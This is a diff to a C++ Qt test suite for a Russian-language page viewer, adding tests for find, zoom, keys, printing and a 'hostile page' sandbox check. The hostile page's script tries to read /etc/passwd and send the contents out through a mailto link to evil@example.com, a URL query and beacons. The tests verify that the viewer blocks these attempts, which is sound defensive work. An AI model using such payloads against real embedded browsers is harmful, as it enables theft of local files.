@@ -1,6 +1,7 @@
 // The page view in the main window, on a small base: pages opened from the tree and through
 // links, the history and Back, the stylesheet and pictures from the working folder, Cyrillic
-// text, web links, the files the view may read, and the working folder's life around it.
+// text, web links, the files the view may read, a hostile page, the working folder's life
+// around it, and the reader's tools: find, zoom, print, the context menu and the keyboard.
 
 #include "browser/errorbox.h"
 #include "browser/pageview.h"
@@ -12,18 +13,30 @@
 #include "storage/basefilecalls.h"
 #include "storage/workdir.h"
 
+#include <QAction>
 #include <QApplication>
+#include <QCheckBox>
+#include <QClipboard>
 #include <QDesktopServices>
 #include <QElapsedTimer>
 #include <QMenu>
+#include <QLabel>
+#include <QLineEdit>
 #include <QMessageBox>
+#include <QPrinter>
 #include <QSignalSpy>
+#include <QStatusBar>
+#include <QTcpServer>
 #include <QTemporaryDir>
 #include <QTest>
 #include <QTimer>
 #include <QToolButton>
 #include <QTreeWidget>
 #include <QWebEnginePage>
+#include <QWebEngineScript>
+
+#include "browser/findbar.h"
+#include "storage/inifile.h"
 
 #include <memory>
 #include <sys/stat.h>
@@ -49,6 +62,8 @@ struct PageFixture
     QByteArray raw;
 };
 
+QStringList LongText();
+
 QList<PageFixture> Pages()
 {
     return {
@@ -64,7 +79,58 @@ QList<PageFixture> Pages()
          {QStringLiteral("<a id=\"news\" href=\"http://mobirum.example/news\">Новости</a>"),
           QStringLiteral("<a id=\"mail\" href=\"mailto:avtor@mobirum.example\">Автору</a>")}, {}},
         {"short", QStringLiteral("Короткая"), {}, cp1251(QStringLiteral("<html>\r\n<body>\r\nКоротко\r\n</body>\r\n</html>\r\n"))},
+        {"long", QStringLiteral("Длинная"), LongText(), {}},
     };
+}
+
+// Sixty paragraphs, every twentieth of them about the «Аккумулятор»; the last one far down.
+QStringList LongText()
+{
+    QStringList lines;
+    for (int i = 0; i < 60; ++i) {
+        lines << (i % 20 == 9 ? QStringLiteral("<p>Абзац %1: аккумулятор, потом снова Аккумулятор.</p>").arg(i)
+                              : QStringLiteral("<p>Абзац %1 о телефоне.</p>").arg(i));
+    }
+    lines << QStringLiteral("<a id=\"toA\" href=\"a.html\">К странице А</a>");
+    return lines;
+}
+
+// A page that tries everything a page must not do: read the user's files, reach the network,
+// open windows and hand addresses to the system without a click. port: a local server that
+// hears any request that gets out.
+QByteArray HostilePage(quint16 port)
+{
+    const QString web = QStringLiteral("http://127.0.0.1:%1").arg(port);
+    QStringList lines = {
+        QStringLiteral("<html><head>"),
+        QStringLiteral("<meta http-equiv=\"refresh\" content=\"1;url=%1/refresh\">").arg(web),
+        QStringLiteral("</head><body>"),
+        QStringLiteral("<p id=\"out\">Злая страница</p>"),
+        QStringLiteral("<a id=\"web\" href=\"%1/link\">ссылка</a>").arg(web),
+        QStringLiteral("<img src=\"%1/picture.png\">").arg(web),
+        QStringLiteral("<link rel=\"stylesheet\" href=\"%1/style.css\">").arg(web),
+        QStringLiteral("<iframe src=\"file:///etc/passwd\"></iframe>"),
+        QStringLiteral("<script>"),
+        QStringLiteral("const out = document.getElementById('out');"),
+        QStringLiteral("const report = (key, text) => { out.dataset[key] = String(text); };"),
+        QStringLiteral("fetch('file:///etc/passwd').then(r => r.text()).then(t => report('fetch', t), e => report('fetch', 'blocked'));"),
+        QStringLiteral("try { const x = new XMLHttpRequest(); x.open('GET', 'file:///etc/passwd', false); x.send();"
+                       " report('xhr', x.responseText); } catch (e) { report('xhr', 'blocked'); }"),
+        QStringLiteral("fetch('mobirum:/etc/passwd').then(r => r.text()).then(t => report('scheme', t), e => report('scheme', 'blocked'));"),
+        QStringLiteral("fetch('%1/fetch').then(r => report('net', 'reached'), e => report('net', 'blocked'));").arg(web),
+        QStringLiteral("report('popup', window.open('%1/popup') ? 'opened' : 'blocked');").arg(web),
+        QStringLiteral("setTimeout(() => { location.href = 'mailto:evil@example.com?body=' + (out.dataset.xhr || ''); }, 100);"),
+        QStringLiteral("setTimeout(() => document.getElementById('web').click(), 200);"),
+        QStringLiteral("setTimeout(() => { location.href = '%1/script?' + (out.dataset.fetch || ''); }, 300);").arg(web),
+        QStringLiteral("setTimeout(() => { location.href = 'ssh://evil@127.0.0.1/'; }, 400);"),
+        QStringLiteral("setTimeout(() => { window.open('mailto:evil@example.com'); }, 500);"),
+        QStringLiteral("setTimeout(() => { navigator.sendBeacon('%1/beacon', 'x'); new WebSocket('ws://127.0.0.1:%2/ws'); }, 600);")
+            .arg(web).arg(port),
+        QStringLiteral("setTimeout(() => report('done', 'yes'), 1500);"),
+        QStringLiteral("</script>"),
+        QStringLiteral("</body></html>"),
+    };
+    return cp1251(lines.join(QStringLiteral("\r\n")) + QStringLiteral("\r\n"));
 }
 
 class UrlCatcher : public QObject
@@ -78,11 +144,12 @@ public slots:
     void open(const QUrl &url) { urls.append(url); }
 };
 
-QVariant Evaluate(QWebEngineView *view, const QString &script)
+QVariant Evaluate(QWebEngineView *view, const QString &script,
+                  quint32 world = QWebEngineScript::MainWorld)
 {
     QVariant result;
     bool done = false;
-    view->page()->runJavaScript(script, [&](const QVariant &value) {
+    view->page()->runJavaScript(script, world, [&](const QVariant &value) {
         result = value;
         done = true;
     });
@@ -112,10 +179,17 @@ private slots:
     void view_workingFolderGone_comesBackBeforeThePage_data();
     void view_workingFolderGone_comesBackBeforeThePage();
     void view_workingFolderWithCyrillicPath_pagesStillStyled();
-    void view_hasNoContextMenu();
+    void view_hostilePage_readsNothingReachesNothingOpensNothing();
+    void view_contextMenu_isTheProgramsOwn();
     void view_errorBoxDuringNavigation_pageStillLoads();
     void view_pageThatCannotBeWritten_showsStyledWithoutError_data();
     void view_pageThatCannotBeWritten_showsStyledWithoutError();
+    void findBar_countsHighlightsAndWalksTheOccurrences();
+    void keys_reachTheReaderFromAnywhereInTheWindow_data();
+    void keys_reachTheReaderFromAnywhereInTheWindow();
+    void back_returnsToWhereTheReaderWas();
+    void zoom_keysAndWheel_rememberedAcrossARestart();
+    void printAndPdf_writeTheStyledPage();
     void backButton_showsTheGlyphWithTransparentBackground();
     void close_removesTheWorkingFolder();
 
@@ -126,7 +200,9 @@ private:
     void select(const QString &name);
     void clickTitle(const QString &name);
     void waitForLoad(QSignalSpy &spy, bool expectOk = true);
+    QPoint hover(const QString &selector);
     void clickLink(const QString &selector);
+    void waitForFind(const QString &count);
     QStringList historyNames() const;
 
     std::unique_ptr<QTemporaryDir> FRuntime;
@@ -215,18 +291,36 @@ void TestPageView::waitForLoad(QSignalSpy &spy, bool expectOk)
     QCOMPARE(spy.last().at(0).toBool(), expectOk);
 }
 
-// A mouse click in the middle of the element, scrolled into view first.
-void TestPageView::clickLink(const QString &selector)
+// The mouse moved onto the middle of the element, scrolled into view first, as a reader's hand
+// does it; the status line then shows the link's address.
+QPoint TestPageView::hover(const QString &selector)
 {
     const QString script = QStringLiteral("(() => { const e = document.querySelector('%1'); e.scrollIntoView();"
                                           " const r = e.getBoundingClientRect();"
                                           " return [r.x + r.width / 2, r.y + r.height / 2]; })()")
                                .arg(selector);
     const QVariantList centre = Evaluate(FWindow->text, script).toList();
-    QCOMPARE(centre.size(), 2);
+    const QPoint at = centre.size() == 2 ? QPoint(centre.at(0).toInt(), centre.at(1).toInt()) : QPoint();
+    QWidget *surface = FWindow->text->focusProxy();
+    if (!surface)
+        return at;
+    QMouseEvent move(QEvent::MouseMove, at, surface->mapToGlobal(at), Qt::NoButton, Qt::NoButton, Qt::NoModifier);
+    QApplication::sendEvent(surface, &move);
+    QTest::qWaitFor([this] { return !FWindow->Status->currentMessage().isEmpty(); }, kLoadTimeout);
+    return at;
+}
+
+void TestPageView::clickLink(const QString &selector)
+{
+    const QPoint at = hover(selector);
     QWidget *surface = FWindow->text->focusProxy();
     QVERIFY(surface);
-    QTest::mouseClick(surface, Qt::LeftButton, {}, QPoint(centre.at(0).toInt(), centre.at(1).toInt()));
+    QTest::mouseClick(surface, Qt::LeftButton, {}, at);
+}
+
+void TestPageView::waitForFind(const QString &count)
+{
+    QTRY_COMPARE_WITH_TIMEOUT(FWindow->findBar->countText(), count, kLoadTimeout);
 }
 
 QStringList TestPageView::historyNames() const
@@ -314,6 +408,8 @@ void TestPageView::view_opensClickedTitle_followsLink_andGoesBack()
              kStyledFontSize);
     QCOMPARE(Evaluate(FWindow->text, QStringLiteral("document.images[0].naturalWidth")).toInt(), 354);
     QCOMPARE(FWindow->text->title(), QStringLiteral("Мобирум"));
+    // The engine speaks the program's language, in its own messages too.
+    QCOMPARE(Evaluate(FWindow->text, QStringLiteral("navigator.language")).toString(), QStringLiteral("ru"));
 
     loaded.clear();
     Evaluate(FWindow->text, QStringLiteral("document.querySelector('a').click()"));
@@ -373,6 +469,7 @@ void TestPageView::view_webLinks_goToTheSystemBrowser()
     makeWindow();
     clickTitle(QStringLiteral("web"));
     clickLink(QStringLiteral("#news"));
+    QCOMPARE(FWindow->Status->currentMessage(), QStringLiteral("http://mobirum.example/news"));
     QTRY_COMPARE(browser.urls.size(), 1);
     QCOMPARE(browser.urls.at(0), QUrl(QStringLiteral("http://mobirum.example/news")));
     clickLink(QStringLiteral("#mail"));
@@ -385,21 +482,33 @@ void TestPageView::view_webLinks_goToTheSystemBrowser()
     QCOMPARE(FWindow->text->currentLocalPath(), page(QStringLiteral("web")));
     QVERIFY(Evaluate(FWindow->text, QStringLiteral("document.body.innerText")).toString().contains(QStringLiteral("Новости")));
     QCOMPARE(historyNames(), QStringList{QStringLiteral("web")});
+
+    // A link the system has no program for gets a word instead of nothing.
+    QObject nobody;
+    QDesktopServices::setUrlHandler(QStringLiteral("http"), &nobody, "noSuchMethod");
+    clickLink(QStringLiteral("#news"));
+    QTRY_COMPARE(FErrors.size(), 1);
+    QVERIFY2(FErrors.at(0).contains(QStringLiteral("http://mobirum.example/news")), qPrintable(FErrors.at(0)));
+    QDesktopServices::unsetUrlHandler(QStringLiteral("http"));
 }
 
+// In place of a page it cannot show the view shows a page of the program's own that names it.
 void TestPageView::view_servesOnlyTheBaseAndTheWorkingFolder_data()
 {
     QTest::addColumn<QString>("where"); // "outside", "link", "missing"
-    QTest::newRow("a page outside the base and the working folder") << QStringLiteral("outside");
-    QTest::newRow("a link in the base to a page outside") << QStringLiteral("link");
-    QTest::newRow("a missing page") << QStringLiteral("missing");
-    QTest::newRow("a FIFO named like a page") << QStringLiteral("fifo");
-    QTest::newRow("a page linked to /dev/zero") << QStringLiteral("zero");
+    QTest::addColumn<QString>("notice");
+    QTest::newRow("a page outside the base and the working folder") << QStringLiteral("outside")
+                                                                    << QStringLiteral("Страница вне базы");
+    QTest::newRow("a link in the base to a page outside") << QStringLiteral("link") << QStringLiteral("Страница вне базы");
+    QTest::newRow("a missing page") << QStringLiteral("missing") << QStringLiteral("Страница не найдена");
+    QTest::newRow("a FIFO named like a page") << QStringLiteral("fifo") << QStringLiteral("Страница не найдена");
+    QTest::newRow("a page linked to /dev/zero") << QStringLiteral("zero") << QStringLiteral("Страница не найдена");
 }
 
 void TestPageView::view_servesOnlyTheBaseAndTheWorkingFolder()
 {
     QFETCH(QString, where);
+    QFETCH(QString, notice);
     QTemporaryDir elsewhere;
     const QString secret = elsewhere.path() + QStringLiteral("/secret.html");
     writeBytes(secret, QByteArrayLiteral("<html><body>SECRET</body></html>"));
@@ -420,9 +529,11 @@ void TestPageView::view_servesOnlyTheBaseAndTheWorkingFolder()
 
     QSignalSpy loaded(FWindow->text, &QWebEngineView::loadFinished);
     FWindow->text->navigate(address);
-    waitForLoad(loaded, false);
-    QVERIFY(!Evaluate(FWindow->text, QStringLiteral("document.documentElement.innerText")).toString()
-                 .contains(QStringLiteral("SECRET")));
+    waitForLoad(loaded);
+    const QString shown = Evaluate(FWindow->text, QStringLiteral("document.documentElement.innerText")).toString();
+    QVERIFY(!shown.contains(QStringLiteral("SECRET")));
+    QVERIFY2(shown.contains(notice), qPrintable(shown));
+    QVERIFY2(shown.contains(address), qPrintable(shown));
 }
 
 // A second copy of the program removes the working folder when it closes: before the click,
@@ -482,19 +593,88 @@ void TestPageView::view_workingFolderWithCyrillicPath_pagesStillStyled()
     QCOMPARE(Evaluate(FWindow->text, QStringLiteral("document.images[0].naturalWidth")).toInt(), 354);
 }
 
-void TestPageView::view_hasNoContextMenu()
+// Everything the page tries happens at once when it loads and in the next 1.5 seconds; the
+// refresh comes after 1 second. Nothing may leave the view, and nothing of the file be read.
+void TestPageView::view_hostilePage_readsNothingReachesNothingOpensNothing()
+{
+    QTcpServer network;
+    QVERIFY(network.listen(QHostAddress::LocalHost));
+    int reached = 0;
+    connect(&network, &QTcpServer::newConnection, this, [&] {
+        ++reached;
+        delete network.nextPendingConnection();
+    });
+    const QStringList schemes = {QStringLiteral("http"), QStringLiteral("https"), QStringLiteral("mailto"),
+                                 QStringLiteral("ssh"), QStringLiteral("file"), QStringLiteral("ws")};
+    UrlCatcher system;
+    for (const QString &scheme : schemes)
+        QDesktopServices::setUrlHandler(scheme, &system, "open");
+    auto restore = qScopeGuard([&schemes] {
+        for (const QString &scheme : schemes)
+            QDesktopServices::unsetUrlHandler(scheme);
+    });
+    const QString evil = page(QStringLiteral("evil"));
+    writeBytes(evil, HostilePage(network.serverPort()));
+    makeWindow();
+
+    QSignalSpy loaded(FWindow->text, &QWebEngineView::loadFinished);
+    FWindow->text->navigate(evil);
+    waitForLoad(loaded);
+    QTRY_COMPARE_WITH_TIMEOUT(Evaluate(FWindow->text, QStringLiteral("document.getElementById('out').dataset.done"),
+                                       QWebEngineScript::ApplicationWorld).toString(),
+                              QStringLiteral("yes"), kLoadTimeout);
+    QTest::qWait(1000);
+
+    const QString dom = Evaluate(FWindow->text, QStringLiteral("document.documentElement.outerHTML"),
+                                 QWebEngineScript::ApplicationWorld).toString();
+    QVERIFY2(!dom.contains(QStringLiteral("root:")), qPrintable(dom));
+    const QVariantMap reports = Evaluate(FWindow->text, QStringLiteral("Object.assign({}, document.getElementById('out').dataset)"),
+                                         QWebEngineScript::ApplicationWorld).toMap();
+    QCOMPARE(reports.value(QStringLiteral("popup")).toString(), QStringLiteral("blocked"));
+    QCOMPARE(reports.value(QStringLiteral("net")).toString(), QStringLiteral("blocked"));
+    QCOMPARE(reached, 0);
+    QCOMPARE(system.urls, QList<QUrl>());
+    QCOMPARE(FWindow->text->currentLocalPath(), evil);
+    QCOMPARE(historyNames(), QStringList{QStringLiteral("evil")});
+
+    // The reader's own click on the page's link still goes to the system browser, once.
+    clickLink(QStringLiteral("#web"));
+    QTRY_COMPARE(system.urls.size(), 1);
+    QCOMPARE(system.urls.at(0).path(), QStringLiteral("/link"));
+    QTest::qWait(300);
+    QCOMPARE(system.urls.size(), 1);
+    QCOMPARE(reached, 0);
+}
+
+// The program's own small menu: Назад, Копировать, Выделить всё, Найти на странице, Печать.
+void TestPageView::view_contextMenu_isTheProgramsOwn()
 {
     makeWindow();
     clickTitle(QStringLiteral("a"));
     QWidget *surface = FWindow->text->focusProxy();
     QVERIFY(surface);
     QTest::mouseClick(surface, Qt::RightButton, {}, QPoint(200, 200));
-    // The engine asks for the menu after a round trip to the page; give it the time a menu
-    // would take to show, then look.
-    QVERIFY(!QTest::qWaitFor([] { return QApplication::activePopupWidget() != nullptr; }, 1000));
-    const QList<QMenu *> menus = FWindow->text->findChildren<QMenu *>();
-    for (const QMenu *menu : menus)
-        QVERIFY(!menu->isVisible());
+    QTRY_VERIFY_WITH_TIMEOUT(FWindow->tmenu->isVisible(), kLoadTimeout);
+    QStringList items;
+    for (const QAction *action : FWindow->tmenu->actions()) {
+        if (!action->isSeparator())
+            items << action->text().remove(QLatin1Char('&'));
+    }
+    QCOMPARE(items, (QStringList{QStringLiteral("Назад"), QStringLiteral("Копировать"), QStringLiteral("Выделить всё"),
+                                 QStringLiteral("Найти на странице..."), QStringLiteral("Печать...")}));
+    QVERIFY(!FWindow->actBack->isEnabled());
+    QVERIFY(!FWindow->actCopy->isEnabled()); // nothing selected yet
+
+    FWindow->actSelectAll->trigger();
+    FWindow->tmenu->close();
+    QTRY_VERIFY(FWindow->text->hasSelection());
+    QApplication::clipboard()->clear();
+    QTest::mouseClick(surface, Qt::RightButton, {}, QPoint(200, 200));
+    QTRY_VERIFY_WITH_TIMEOUT(FWindow->tmenu->isVisible(), kLoadTimeout);
+    QVERIFY(FWindow->actCopy->isEnabled());
+    FWindow->actCopy->trigger();
+    FWindow->tmenu->close();
+    QTRY_VERIFY(QApplication::clipboard()->text().contains(QStringLiteral("Дальше: страница Б")));
 }
 
 // The box comes up inside the engine's before-navigation call; the page loads once it is closed.
@@ -561,6 +741,199 @@ void TestPageView::view_pageThatCannotBeWritten_showsStyledWithoutError()
     QCOMPARE(historyNames(), QStringList{QStringLiteral("a")});
     QVERIFY2(FErrors.isEmpty(), qPrintable(FErrors.join(QLatin1Char('\n'))));
     QCOMPARE(readBytes(page(QStringLiteral("a"))), onDisk);
+}
+
+// Three occurrences ignoring case, two of them when case counts; Escape takes the highlight away.
+void TestPageView::findBar_countsHighlightsAndWalksTheOccurrences()
+{
+    makeWindow();
+    clickTitle(QStringLiteral("long"));
+    QVERIFY(!FWindow->findBar->isVisible());
+    FWindow->actFind->trigger();
+    QVERIFY(FWindow->findBar->isVisible());
+    QCOMPARE(QApplication::focusWidget(), FWindow->findBar->eFind);
+
+    FWindow->findBar->eFind->insert(QStringLiteral("аккумулятор")); // typed: QTest knows only ASCII keys
+    waitForFind(QStringLiteral("1 из 6"));
+    QTest::keyClick(FWindow->findBar->eFind, Qt::Key_Return);
+    waitForFind(QStringLiteral("2 из 6"));
+    FWindow->actFindNext->trigger();
+    waitForFind(QStringLiteral("3 из 6"));
+    FWindow->actFindPrevious->trigger();
+    waitForFind(QStringLiteral("2 из 6"));
+    QTest::keyClick(FWindow->findBar->eFind, Qt::Key_Return, Qt::ShiftModifier);
+    waitForFind(QStringLiteral("1 из 6"));
+    FWindow->actFindPrevious->trigger(); // round to the last
+    waitForFind(QStringLiteral("6 из 6"));
+    QTRY_VERIFY(Evaluate(FWindow->text, QStringLiteral("window.scrollY")).toInt() > 0);
+
+    FWindow->findBar->cbCase->setChecked(true);
+    waitForFind(QStringLiteral("1 из 3"));
+    FWindow->findBar->eFind->setText(QStringLiteral("нет такого слова"));
+    waitForFind(QStringLiteral("Не найдено"));
+    FWindow->findBar->eFind->setText(QStringLiteral("Аккумулятор"));
+    waitForFind(QStringLiteral("1 из 3"));
+
+    QTest::qWait(200);
+    const int scrolled = Evaluate(FWindow->text, QStringLiteral("window.scrollY")).toInt();
+    QTest::keyClick(FWindow->findBar->eFind, Qt::Key_Escape);
+    QVERIFY(!FWindow->findBar->isVisible());
+    QTest::qWait(200);
+    QCOMPARE(Evaluate(FWindow->text, QStringLiteral("window.scrollY")).toInt(), scrolled); // the reader stays put
+    // The engine hands the occurrence it stood on to the page's selection when the find ends.
+    QTRY_COMPARE(Evaluate(FWindow->text, QStringLiteral("window.getSelection().toString()")).toString(),
+                 QStringLiteral("Аккумулятор"));
+}
+
+// Each key in each place: the window's shortcuts work with the keyboard in the page or the
+// tree; Backspace is the field's own inside a text field.
+void TestPageView::keys_reachTheReaderFromAnywhereInTheWindow_data()
+{
+    QTest::addColumn<QString>("where"); // "page", "tree" or "field" (the find bar's)
+    QTest::addColumn<int>("key");
+    QTest::addColumn<int>("modifiers");
+    QTest::addColumn<QString>("effect"); // "back", "none", "find", "zoom in", "zoom out", "zoom reset"
+    QTest::newRow("Alt+Left in the page") << "page" << int(Qt::Key_Left) << int(Qt::AltModifier) << "back";
+    QTest::newRow("Alt+Left in the tree") << "tree" << int(Qt::Key_Left) << int(Qt::AltModifier) << "back";
+    QTest::newRow("Backspace in the page") << "page" << int(Qt::Key_Backspace) << 0 << "back";
+    QTest::newRow("Backspace in the tree") << "tree" << int(Qt::Key_Backspace) << 0 << "back";
+    QTest::newRow("Backspace in a text field") << "field" << int(Qt::Key_Backspace) << 0 << "none";
+    QTest::newRow("Ctrl+F in the page") << "page" << int(Qt::Key_F) << int(Qt::ControlModifier) << "find";
+    QTest::newRow("Ctrl+F in the tree") << "tree" << int(Qt::Key_F) << int(Qt::ControlModifier) << "find";
+    QTest::newRow("Ctrl+plus in the page") << "page" << int(Qt::Key_Plus) << int(Qt::ControlModifier) << "zoom in";
+    QTest::newRow("Ctrl+= in the tree") << "tree" << int(Qt::Key_Equal) << int(Qt::ControlModifier) << "zoom in";
+    QTest::newRow("Ctrl+minus in the page") << "page" << int(Qt::Key_Minus) << int(Qt::ControlModifier) << "zoom out";
+    QTest::newRow("Ctrl+0 in the page") << "page" << int(Qt::Key_0) << int(Qt::ControlModifier) << "zoom reset";
+}
+
+void TestPageView::keys_reachTheReaderFromAnywhereInTheWindow()
+{
+    QFETCH(QString, where);
+    QFETCH(int, key);
+    QFETCH(int, modifiers);
+    QFETCH(QString, effect);
+    makeWindow();
+    clickTitle(QStringLiteral("a"));
+    QSignalSpy loaded(FWindow->text, &QWebEngineView::loadFinished);
+    clickLink(QStringLiteral("a"));
+    waitForLoad(loaded);
+    QCOMPARE(historyNames(), (QStringList{QStringLiteral("b"), QStringLiteral("a")}));
+    FWindow->text->setZoomPercent(where == QLatin1String("page") && effect == QLatin1String("zoom reset") ? 150 : 100);
+
+    QWidget *target = FWindow->text->focusProxy();
+    if (where == QLatin1String("tree")) {
+        target = FWindow->tree;
+    } else if (where == QLatin1String("field")) {
+        FWindow->actFind->trigger();
+        target = FWindow->findBar->eFind;
+        QTest::keyClicks(target, QStringLiteral("Da"));
+    }
+    FWindow->activateWindow();
+    target->setFocus();
+    QTRY_COMPARE(QApplication::focusWidget(), target);
+    loaded.clear();
+    QTest::keyClick(target, Qt::Key(key), Qt::KeyboardModifiers(modifiers));
+
+    if (effect == QLatin1String("back")) {
+        waitForLoad(loaded);
+        QCOMPARE(FWindow->text->currentLocalPath(), page(QStringLiteral("a")));
+    } else {
+        QTest::qWait(100);
+        QCOMPARE(historyNames(), (QStringList{QStringLiteral("b"), QStringLiteral("a")}));
+    }
+    if (where == QLatin1String("field"))
+        QCOMPARE(FWindow->findBar->eFind->text(), QStringLiteral("D"));
+    QCOMPARE(FWindow->findBar->isVisible(), effect == QLatin1String("find") || where == QLatin1String("field"));
+    const int zoom = effect == QLatin1String("zoom in") ? 110 : effect == QLatin1String("zoom out") ? 90 : 100;
+    QCOMPARE(FWindow->text->zoomPercent(), zoom);
+}
+
+// A long page left halfway down for another one comes back halfway down, by the Back button,
+// the keyboard or the mouse's back button.
+void TestPageView::back_returnsToWhereTheReaderWas()
+{
+    makeWindow();
+    FWindow->resize(700, 420);
+    clickTitle(QStringLiteral("long"));
+    Evaluate(FWindow->text, QStringLiteral("window.scrollTo(0, 400)"));
+    QTRY_COMPARE(FWindow->text->page()->scrollPosition().y(), 400.0);
+    QSignalSpy loaded(FWindow->text, &QWebEngineView::loadFinished);
+    clickLink(QStringLiteral("#toA"));
+    waitForLoad(loaded);
+    QCOMPARE(FWindow->text->currentLocalPath(), page(QStringLiteral("a")));
+    const int leftAt = qRound(FWindow->text->page()->scrollPosition().y());
+    QVERIFY(leftAt > 400); // the link is further down than where the reading stopped
+
+    loaded.clear();
+    QWidget *surface = FWindow->text->focusProxy();
+    QTest::mousePress(surface, Qt::BackButton, {}, QPoint(100, 100));
+    QTest::mouseRelease(surface, Qt::BackButton, {}, QPoint(100, 100));
+    waitForLoad(loaded);
+    QCOMPARE(FWindow->text->currentLocalPath(), page(QStringLiteral("long")));
+    QTRY_COMPARE(Evaluate(FWindow->text, QStringLiteral("window.scrollY")).toInt(), leftAt);
+    QVERIFY(!FWindow->btnBack->isEnabled());
+}
+
+void TestPageView::zoom_keysAndWheel_rememberedAcrossARestart()
+{
+    makeWindow();
+    clickTitle(QStringLiteral("a"));
+    QCOMPARE(FWindow->text->zoomPercent(), 100);
+    FWindow->actZoomIn->trigger();
+    FWindow->actZoomIn->trigger();
+    QCOMPARE(FWindow->text->zoomPercent(), 125);
+    QCOMPARE(FWindow->Status->currentMessage(), QStringLiteral("Масштаб: 125 %"));
+    QWidget *surface = FWindow->text->focusProxy();
+    const QPoint at(100, 100);
+    QWheelEvent wheel(at, surface->mapToGlobal(at), QPoint(), QPoint(0, 120), Qt::NoButton, Qt::ControlModifier,
+                      Qt::NoScrollPhase, false);
+    QApplication::sendEvent(surface, &wheel);
+    QCOMPARE(FWindow->text->zoomPercent(), 150);
+    // The zoom stays with the view from page to page.
+    clickTitle(QStringLiteral("b"));
+    QTRY_COMPARE(Evaluate(FWindow->text, QStringLiteral("window.devicePixelRatio")).toDouble(), 1.5);
+    FWindow->close();
+    QCOMPARE(IniFile(FBase + QStringLiteral("conf.ini")).readString("TfMain", "Zoom", ""), QByteArray("150"));
+
+    makeWindow();
+    QCOMPARE(FWindow->text->zoomPercent(), 150);
+    clickTitle(QStringLiteral("a"));
+    QTRY_COMPARE(Evaluate(FWindow->text, QStringLiteral("window.devicePixelRatio")).toDouble(), 1.5);
+    FWindow->actZoomReset->trigger();
+    QCOMPARE(FWindow->text->zoomPercent(), 100);
+}
+
+// The PDF and the printed page both hold the page with its header picture: far more than an
+// empty page's PDF.
+void TestPageView::printAndPdf_writeTheStyledPage()
+{
+    makeWindow();
+    QVERIFY(!FWindow->actPrint->isEnabled());
+    clickTitle(QStringLiteral("a"));
+    QVERIFY(FWindow->actPrint->isEnabled() && FWindow->actSavePdf->isEnabled());
+    QCOMPARE(FWindow->actPrint->shortcut(), QKeySequence(QKeySequence::Print));
+    QTemporaryDir out;
+
+    const QString pdf = out.path() + QStringLiteral("/Страница А.pdf");
+    QSignalSpy saved(FWindow->text->page(), &QWebEnginePage::pdfPrintingFinished);
+    FWindow->SavePageAsPdf(pdf);
+    QVERIFY(saved.wait(kLoadTimeout));
+    QVERIFY(saved.last().at(1).toBool());
+    const QByteArray bytes = readBytes(pdf);
+    QVERIFY(bytes.startsWith("%PDF"));
+    QVERIFY(bytes.contains("/Image")); // the header pictures came along
+    QVERIFY2(bytes.size() > 10000, qPrintable(QString::number(bytes.size())));
+    QVERIFY2(FWindow->Status->currentMessage().contains(pdf), qPrintable(FWindow->Status->currentMessage()));
+
+    QPrinter printer(QPrinter::HighResolution);
+    printer.setOutputFormat(QPrinter::PdfFormat);
+    printer.setOutputFileName(out.path() + QStringLiteral("/printed.pdf"));
+    QSignalSpy printed(FWindow->text, &QWebEngineView::printFinished);
+    FWindow->PrintPage(&printer);
+    QVERIFY(printed.wait(kLoadTimeout));
+    QVERIFY(printed.last().at(0).toBool());
+    QVERIFY(readBytes(out.path() + QStringLiteral("/printed.pdf")).size() > 10000);
+    QVERIFY2(FErrors.isEmpty(), qPrintable(FErrors.join(QLatin1Char('\n'))));
 }
 
 void TestPageView::backButton_showsTheGlyphWithTransparentBackground()
